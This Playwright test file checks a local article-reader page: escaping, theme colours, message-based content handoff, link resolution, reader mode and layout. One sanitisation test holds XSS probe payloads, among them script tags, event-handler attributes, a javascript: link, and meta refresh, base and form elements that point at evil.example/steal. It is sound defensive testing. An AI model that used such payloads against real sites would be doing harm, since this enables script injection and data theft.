// The local article page in a real browser: the address built as the app
// builds it, the look it gives the article, and what it refuses to run.
import { expect, test, type Page } from '@playwright/test';

/**
 * Only the content and the link must be given. The other fields fall back to the defaults in
 * articleAddress, except theme: left out, it stays undefined and puts no t in the address.
 */
interface Article {
  content: string;
  source?: string;
  title?: string;
  date?: string;
  size?: number;
  link: string;
  full?: boolean;
  /**
   * 0 is the dark look and 1 the light one, as the brightness tests check by colour.
   */
  theme?: 0 | 1;
}

/**
 * The ampersand has to be replaced first. Done last, it would also catch the ampersands of the
 * entities just written, and "<b>" would end as "&amp;lt;b&amp;gt;" instead of "&lt;b&gt;".
 */
function escapeHtml(text: string): string {
  return text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');
}

/** The page address exactly as the article screen builds it: a and h encoded, the link appended as it is. */
function articleAddress({ content, source = 'Example Feed', title = 'An article', date = '5/17/2025 09:41', size = 16, link, full = false, theme }: Article): string {
  // Source and title are plain text, so they are escaped before they become markup. The date goes
  // in as it is, so a test must not pass one that holds markup.
  const header = `<p id="source">${escapeHtml(source)}</p><p id="title">${escapeHtml(title)}</p><p id="date">${date}</p><article></article>`;
  // Compared with undefined and not tested for truth, because theme 0 is a real choice: a truth
  // test would drop t=0 and leave the page to the system's scheme.
  const t = theme === undefined ? '' : `&t=${theme}`;
  // Because the link is raw, its own characters mix with the page's parameters. The link
  // "story.html?id=7&ref=feed&m=1#top" gives "&u=…?id=7&ref=feed&m=1#top&m=0": two m values, the
  // page's own being the later one and standing behind the #. That is why u comes after a, h and
  // s, with just m and t following it.
  return `/article/article.html?a=${encodeURIComponent(content)}&h=${encodeURIComponent(header)}&s=${size}&u=${link}&m=${full ? 1 : 0}${t}`;
}

/**
 * Returns once #content is in the document, so that reads which do not retry, such as style(),
 * find a drawn article. It waits for attachment, not visibility.
 */
async function open(page: Page, article: Article): Promise<void> {
  await page.goto(articleAddress(article));
  await expect(page.locator('#content')).toBeAttached();
}

/**
 * Reads the computed value of the first match, once and without retrying. Computed colours come
 * back as "rgb(…)" and lengths in px, which is the form the expectations use. The property name is
 * passed as an argument because the callback runs in the browser and cannot see this function's
 * variables.
 */
function style(page: Page, selector: string, property: string): Promise<string> {
  return page.locator(selector).first().evaluate((element, name) => getComputedStyle(element).getPropertyValue(name), property);
}

test('shows the header and the content at the font size it is given', async ({ page }) => {
  // The ampersand, the slash, the ë and the literal <b> have to survive both the HTML escaping and
  // the URL encoding. If <b> were parsed as a tag, it would be missing from the title's text.
  await open(page, { content: '<p>First paragraph.</p>', source: 'Ars & Tech / Zoë', title: 'Why <b> is not bold here', size: 20, link: 'https://example.com/post' });
  await expect(page.locator('#source')).toHaveText('Ars & Tech / Zoë');
  await expect(page.locator('#title')).toHaveText('Why <b> is not bold here');
  await expect(page.locator('#date')).toHaveText('5/17/2025 09:41');
  await expect(page.locator('#content p')).toHaveText('First paragraph.');
  expect(await style(page, 'html', 'font-size')).toBe('20px');
  expect(await style(page, '#content p', 'font-size')).toBe('20px');
  // The title is larger than the body text: 28px is 1.4 times the 20px given.
  expect(await style(page, '#title', 'font-size')).toBe('28px');
});

test.describe('brightness', () => {
  // Each row holds the value of t and the background, text and link colours expected for it. "as
  // const" keeps 0 and 1 as literal types, which Article's theme requires.
  for (const [theme, background, text, link] of [
    [0, 'rgb(0, 0, 0)', 'rgb(255, 255, 255)', 'rgb(10, 132, 255)'],
    [1, 'rgb(255, 255, 255)', 'rgb(0, 0, 0)', 'rgb(0, 122, 255)'],
  ] as const) {
    test(`t=${theme} wins over the system's scheme`, async ({ page }) => {
      // The system is set to the opposite of the theme, so a page that ignored t would show the
      // other row's colours and fail.
      await page.emulateMedia({ colorScheme: theme === 0 ? 'light' : 'dark' });
      await open(page, { content: '<p><a href="/x">a link</a></p>', link: 'https://example.com/', theme });
      expect(await style(page, 'body', 'background-color')).toBe(background);
      expect(await style(page, 'body', 'color')).toBe(text);
      expect(await style(page, '#content a', 'color')).toBe(link);
    });
  }

  test('without t it follows the system, live', async ({ page }) => {
    await page.emulateMedia({ colorScheme: 'dark' });
    await open(page, { content: '<p>text</p>', link: 'https://example.com/' });
    expect(await style(page, 'body', 'background-color')).toBe('rgb(0, 0, 0)');
    // The scheme changes under the open page, with no reload, and the next read expects the new
    // background at once.
    await page.emulateMedia({ colorScheme: 'light' });
    expect(await style(page, 'body', 'background-color')).toBe('rgb(255, 255, 255)');
  });
});

test('hostile content never runs, navigates or posts', async ({ page }) => {
  const dialogs: string[] = [];
  // Registered before the page loads, so that dialogs raised while loading are caught too. Once a
  // listener exists, Playwright no longer closes dialogs itself, and an open one would block the
  // page, hence the dismiss.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // The pieces try different routes: a script, handlers that fire by themselves on error, load or
  // toggle, a nested document, a redirect, a changed base, a javascript: link and a form. Those
  // that would run code leave a mark in __pwned, the frame through its parent.
  const content = [
    '<p>Harmless text.</p>',
    '<script>window.__pwned = "script"; alert("script")</script>',
    '<img src="x.png" onerror="window.__pwned = \'onerror\'; alert(\'onerror\')">',
    '<svg onload="window.__pwned = \'svg\'"><circle r="4"></circle></svg>',
    '<iframe srcdoc="<script>parent.__pwned = \'frame\'</script>"></iframe>',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
    '<base href="https://evil.example/">',
    '<a id="js" href="javascript:window.__pwned = \'link\'">click me</a>',
    '<form action="https://evil.example/steal" method="post"><input name="q" value="secret"><button id="send">Send</button></form>',
    '<details open ontoggle="window.__pwned = \'toggle\'"><summary>More</summary></details>',
  ].join('');
  // The address is built here and not inside open(), because the last check compares the page's
  // final address with it.
  const address = articleAddress({ content, link: 'https://example.com/post' });
  await page.goto(address);
  // Proves that the article was drawn. Without it, the checks for absent elements and unset marks
  // would also pass on an empty page.
  await expect(page.locator('#content')).toContainText('Harmless text.');
  // Found by its text, not by the id "js", since ids inside the content get a prefix: the footnote
  // test finds "fn1" as "user-content-fn1".
  await page.locator('#content a', { hasText: 'click me' }).click();
  // The page's own scripts are loaded by src, so only inline ones count here. The script, meta and
  // base selectors search the whole document, not just the content.
  await expect(page.locator('#content iframe, #content form, #content input, script:not([src]), meta[http-equiv="refresh"], base')).toHaveCount(0);
  expect(await page.evaluate(() => (window as Window & { __pwned?: string }).__pwned)).toBeUndefined();
  expect(dialogs).toEqual([]);
  // The relative address is resolved to the absolute form that the browser reports, so a plain
  // string comparison shows whether the page has moved.
  expect(page.url()).toBe(new URL(address, page.url()).href);
});

test('the page policy blocks inline handlers and requests of its own even if markup got through', async ({ page }) => {
  await open(page, { content: '<p>text</p>', link: 'https://example.com/' });
  const outcome = await page.evaluate(async () => {
    // The image is put straight into the body, past whatever the page does to article content. Its
    // inline handler is registered before the listener, so by the time the listener resolves the
    // promise, the handler has had its turn.
    const failed = new Promise<void>((resolve) => {
      document.body.insertAdjacentHTML('beforeend', '<img id="probe" src="/no-such-image.png" onerror="window.__pwned = 1">');
      document.getElementById('probe')?.addEventListener('error', () => resolve());
    });
    await failed;
    // fetch resolves for any HTTP status, even an error one, so "blocked" means that no response
    // was given at all.
    const request = await fetch('/index.html').then(
      () => 'answered',
      () => 'blocked',
    );
    return { pwned: (window as Window & { __pwned?: number }).__pwned, request };
  });
  expect(outcome).toEqual({ pwned: undefined, request: 'blocked' });
});

test('with only a key in its address, the page takes its article from its parent, for that key only', async ({ page }) => {
  // Alone in a tab nobody can hand it anything: it stays empty.
  await page.goto('/article/article.html?k=alone&s=16&m=0');
  // open() cannot be used here, as it waits for the very #content that has to be missing.
  await expect(page.locator('#content')).toHaveCount(0);

  // A bare page of the same origin stands in for the app.
  await page.route('**/bare-host.html', (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><body></body>' }));
  await page.goto('/bare-host.html');
  const shown = await page.evaluate(async () => {
    const frame = document.createElement('iframe');
    const key = 'k-1';
    const seen: string[] = [];
    // The listener is in place before the frame gets its address below, so the frame's first
    // message cannot be missed. The exchange goes: request from the frame, two answers from here,
    // then "article-page-shown", which settles the promise.
    const drawn = new Promise<void>((resolve) => {
      window.addEventListener('message', (event) => {
        // Messages from any other window are left out, so they cannot end up in seen.
        if (event.source !== frame.contentWindow) return;
        const { type } = event.data as { type: string };
        seen.push(type);
        if (type === 'article-page-shown') resolve();
        if (type !== 'article-page-request') return;
        // Both answers share this header and link. They differ only in key and content, so the
        // text drawn tells which of them was accepted.
        const article = { header: '<p id="title">Handed over</p><article></article>', link: 'https://example.com/post' };
        // Another key, then the right one: only the right one is drawn.
        frame.contentWindow!.postMessage({ type: 'article-page-content', key: 'other', content: '<p>wrong</p>', ...article }, location.origin);
        frame.contentWindow!.postMessage({ type: 'article-page-content', key, content: '<p>right</p><img src="pic.png">', ...article }, location.origin);
      });
    });
    // Font size and theme still travel in the address; just the header, content and link come by
    // message.
    frame.src = `/article/article.html?k=${key}&s=20&m=0&t=0`;
    document.body.append(frame);
    await drawn;
    const doc = frame.contentDocument!;
    return {
      seen,
      title: doc.getElementById('title')?.textContent,
      content: doc.getElementById('content')?.textContent,
      image: doc.querySelector('#content img')?.getAttribute('src'),
      fontSize: doc.documentElement.style.fontSize,
      theme: doc.documentElement.dataset.theme,
    };
  });
  expect(shown).toEqual({ seen: ['article-page-request', 'article-page-shown'], title: 'Handed over', content: 'right', image: 'https://example.com/pic.png', fontSize: '20px', theme: 'dark' });
});

test('resolves relative images and links against the article link, which may hold ? & = #', async ({ page, baseURL }) => {
  // The link points at the test server, so the logo can really load. It carries an m=1 of its own
  // while open() sends m=0. Against /icons/story.html, "logo.png" becomes /icons/logo.png and
  // "../about.html" becomes /about.html.
  const link = `${baseURL}/icons/story.html?id=7&ref=feed&m=1#top`;
  await open(page, { content: '<p><img alt="logo" src="logo.png"> <a href="../about.html">About</a></p>', link });
  const image = page.locator('#content img');
  await expect(image).toHaveAttribute('src', `${baseURL}/icons/logo.png`);
  // Neither this attribute nor the link's rel is in the content given above; the page adds them.
  await expect(image).toHaveAttribute('loading', 'lazy');
  // naturalWidth stays 0 until the image has loaded, so it is polled.
  await expect.poll(() => image.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  await expect(page.locator('#content a')).toHaveAttribute('href', `${baseURL}/about.html`);
  await expect(page.locator('#content a')).toHaveAttribute('rel', 'noopener noreferrer');
});

test('with m=1 shows the readable article of a fetched page, not its navigation and footer', async ({ page }) => {
  // Repeated four times and used in three paragraphs, so the article holds far more text than the
  // navigation and the footer around it.
  const paragraph = 'The council voted on Tuesday to extend the tram line to the harbour, ending a debate that had run for most of a decade. '.repeat(4);
  const fetched = `<!doctype html><html><head><title>Site</title><script>window.__pwned = 1</script></head><body>
    <nav><a href="/">Home</a> <a href="/world">World</a> Site navigation</nav>
    <article><h2>Tram line reaches the harbour</h2><p>${paragraph}</p><p><img src="img/tram.png" alt="tram"> ${paragraph}</p><p>${paragraph}</p></article>
    <footer>Site footer, all rights reserved</footer></body></html>`;
  await open(page, { content: fetched, title: 'Tram line reaches the harbour', link: 'https://news.example.com/2025/story.html', full: true });
  await expect(page.locator('#content')).toContainText('The council voted on Tuesday');
  await expect(page.locator('#content')).not.toContainText('Site navigation');
  await expect(page.locator('#content')).not.toContainText('Site footer');
  await expect(page.locator('#title')).toHaveText('Tram line reaches the harbour');
  await expect(page.locator('#content img')).toHaveAttribute('src', 'https://news.example.com/2025/img/tram.png');
  expect(await page.evaluate(() => (window as Window & { __pwned?: number }).__pwned)).toBeUndefined();
});

test('a footnote link scrolls within the article and keeps its address', async ({ page }) => {
  // Forty paragraphs keep the note off the first screen, so a scroll position above 0 can only
  // come from following the link.
  const filler = '<p>Filler paragraph that pushes the notes far below the first screen of the article.</p>'.repeat(40);
  await open(page, { content: `<p>Claim<sup><a href="#fn1">1</a></sup></p>${filler}<ol><li id="fn1">The note.</li></ol>`, link: 'https://example.com/post' });
  // Taken before the click, so a "#fn1" added to the address would show up as a difference.
  const address = page.url();
  await page.locator('#content sup a').click();
  await expect.poll(() => page.evaluate(() => window.scrollY)).toBeGreaterThan(0);
  await expect(page.locator('#user-content-fn1')).toBeInViewport();
  expect(page.url()).toBe(address);
});

// A landscape drawn in SVG, so the article has a real picture without any network.
const PICTURE =
  'data:image/svg+xml,' +
  encodeURIComponent(
    '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 1200 675"><defs><linearGradient id="s" x1="0" y1="0" x2="0" y2="1"><stop offset="0" stop-color="#4a90d9"/><stop offset="1" stop-color="#f6c28b"/></linearGradient></defs>' +
      '<rect width="1200" height="675" fill="url(#s)"/><circle cx="880" cy="230" r="70" fill="#fff3c4"/>' +
      '<path d="M0 520 L220 300 L380 450 L560 250 L800 500 L980 360 L1200 520 V675 H0 Z" fill="#2f5d50"/>' +
      '<path d="M0 600 Q300 520 600 590 T1200 580 V675 H0 Z" fill="#1e3d33"/></svg>',
  );

/**
 * The picture fits inside a quoted src because its encoding turns the double quotes into %22. The
 * code block holds one very long line, which the layout test needs: it must be wider than the
 * block on every screen tested.
 */
const REALISTIC = `
<p>After three years of planning, the city's new tram line opened to passengers this morning, linking the central station with the harbour district in just eleven minutes.</p>
<figure><img src="${PICTURE}" width="1200" height="675" alt="The harbour at dusk"><figcaption>The harbour district, seen from the new terminus.</figcaption></figure>
<h2>A faster way across town</h2>
<p>The route runs for 6.4 kilometres and serves nine stops. Trams run every <strong>six minutes</strong> at peak times and every ten minutes in the evening. Read the <a href="/timetable">full timetable</a> for details.</p>
<blockquote><p>“We expect the line to carry forty thousand people a day within its first year,” said the head of the transport authority.</p></blockquote>
<h3>What changes for riders</h3>
<ul><li>Single tickets stay at the current fare.</li><li>Day passes now include the harbour ferry.</li><li>Bicycles are allowed outside rush hours.</li></ul>
<p>The departure boards are driven by a small open-source service. Its configuration looks like this:</p>
<pre><code>const departures = await fetchDepartures({ stop: 'harbour-terminus', limit: 10, includeDelays: true, language: 'en' });
render(departures);</code></pre>
<table><tr><th>Stop</th><th>Minutes from centre</th><th>Connections</th></tr><tr><td>Central Station</td><td>0</td><td>Rail, buses 4 and 12</td></tr><tr><td>Market Square</td><td>4</td><td>Buses 7 and 9</td></tr><tr><td>Harbour Terminus</td><td>11</td><td>Ferry</td></tr></table>
<p>Work on the second phase, an extension to the university campus, starts in the spring. Use <code>harbour-terminus</code> as the stop name in the app.</p>`;

// The scheme is only a label for the test name and the screenshot; the look comes from the theme.
for (const [scheme, theme] of [
  ['light', 1],
  ['dark', 0],
] as const) {
  test(`a realistic article fits the screen in ${scheme}`, async ({ page }, testInfo) => {
    await open(page, {
      content: REALISTIC,
      source: 'City Transit News / Maria Jensen',
      title: 'New tram line opens, linking the station and the harbour',
      size: 17,
      link: 'https://transit.example.com/news/tram-line-opens',
      theme,
    });
    // The picture must have loaded before anything is measured, or its size on the page would not
    // be the final one.
    await expect.poll(() => page.locator('#content img').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
    // All values are taken in one call, so they describe the same moment. The measure is 42 times
    // the font size of main: at 17px that would be 714px, an upper limit that a narrow phone stays
    // below.
    const layout = await page.evaluate(() => {
      const main = document.getElementById('main') as HTMLElement;
      const image = document.querySelector('#content img') as HTMLImageElement;
      const pre = document.querySelector('#content pre') as HTMLElement;
      return {
        pageOverflows: document.documentElement.scrollWidth > window.innerWidth,
        mainWidth: main.getBoundingClientRect().width,
        measure: 42 * parseFloat(getComputedStyle(main).fontSize),
        imageFits: image.getBoundingClientRect().width <= main.clientWidth,
        imageRatio: image.getBoundingClientRect().width / image.getBoundingClientRect().height,
        preScrolls: pre.scrollWidth > pre.clientWidth,
        preOverflow: getComputedStyle(pre).overflowX,
      };
    });
    expect(layout.pageOverflows).toBe(false);
    expect(layout.mainWidth).toBeLessThanOrEqual(layout.measure);
    expect(layout.imageFits).toBe(true);
    // One decimal digit means a difference under 0.05, so around 1.778 anything from about 1.73 to
    // 1.82 passes and pixel rounding does no harm.
    expect(layout.imageRatio).toBeCloseTo(1200 / 675, 1);
    expect(layout.preOverflow).toBe('auto');
    // Together with the first check this says where the long code line goes: it scrolls inside its
    // own block and does not widen the page.
    expect(layout.preScrolls).toBe(true);
    await page.screenshot({ path: testInfo.outputPath(`article-${testInfo.project.name}-${scheme}.png`), fullPage: true });
  });
}
